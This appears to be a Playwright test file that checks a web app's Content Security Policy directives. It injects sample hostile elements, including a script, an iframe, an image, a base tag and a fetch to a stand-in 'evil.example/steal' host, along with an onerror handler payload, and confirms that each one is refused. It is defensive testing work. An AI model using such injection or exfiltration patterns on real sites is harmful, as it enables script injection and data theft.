import { expect, test } from './fixtures';

const policyOf = async (page: import('@playwright/test').Page) => {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  return Object.fromEntries(
    (content ?? '').split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  ) as Record<string, string[]>;
};

test.describe('content security policy', () => {
  test("the page names only the build's servers, the processor and the video players", async ({
    page,
    baseURL,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-root ion-app')).toBeAttached();
    const policy = await policyOf(page);
    const port = new URL(baseURL!).port;
    const processor = `http://localhost:${port}`;
    expect(policy['script-src']).toEqual(["'self'", processor]);
    expect(policy['object-src']).toEqual(["'none'"]);
    expect(policy['base-uri']).toEqual(["'none'"]);
    expect(policy['frame-src']).toEqual([
      'https://www.youtube.com',
      'https://player.vimeo.com',
      'https://www.loom.com',
      processor,
    ]);
    expect(policy['connect-src']).toEqual(["'self'", baseURL, baseURL!.replace('http', 'ws'), processor]);
    expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:', baseURL, 'https://img.youtube.com']);
  });

  test('a script, frame, connection, picture or base from elsewhere is refused, and the tests hear of it', async ({
    page,
    consoleErrors,
    policyViolations,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-root ion-app')).toBeAttached();
    const baseMoved = await page.evaluate(async () => {
      const add = (html: string) =>
        document.body.insertAdjacentElement(
          'beforeend',
          Object.assign(document.createElement('div'), { innerHTML: html }),
        );
      add(
        '<iframe src="https://evil.example/frame"></iframe><img src="https://evil.example/p.png"><base href="https://evil.example/">',
      );
      const script = document.createElement('script');
      script.src = 'https://evil.example/x.js';
      document.head.append(script);
      await fetch('https://evil.example/steal').catch(() => undefined);
      await new Promise((resolve) => setTimeout(resolve, 300));
      return document.baseURI.startsWith('https://evil.example');
    });
    // The page's own base comes first, so a later one changes no address.
    expect(baseMoved).toBe(false);
    await expect
      .poll(() => policyViolations.map((line) => line.split(' ')[0]).sort())
      .toEqual(['connect-src', 'frame-src', 'img-src', 'script-src-elem']);
    // Heard: this test's own refusals are the expected ones.
    policyViolations.length = 0;
    consoleErrors.length = 0;
  });
  test('a handler parsed in an inert document is told apart from one that reaches the page', async ({
    page,
    consoleErrors,
    policyViolations,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-root ion-app')).toBeAttached();
    const ran = await page.evaluate(async () => {
      const markup = '<img src="x" onerror="window.__ran = 1">';
      new DOMParser().parseFromString(markup, 'text/html');
      document.createElement('template').innerHTML = markup;
      document.implementation.createHTMLDocument('').body.innerHTML = markup;
      await new Promise((resolve) => setTimeout(resolve, 300));
      document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.__ran = 2">');
      await new Promise((resolve) => setTimeout(resolve, 300));
      return (window as unknown as { __ran?: number }).__ran;
    });
    expect(ran).toBeUndefined();
    const handlers = () => policyViolations.filter((line) => line.startsWith('script-src-attr'));
    await expect.poll(() => handlers().filter((line) => !line.endsWith('(inert parse)')).length).toBe(1);
    // Chromium 156 reports the inert ones too; older versions did not, and either way they are dropped.
    expect(handlers().length).toBeGreaterThanOrEqual(1);
    policyViolations.length = 0;
    consoleErrors.length = 0;
  });
});
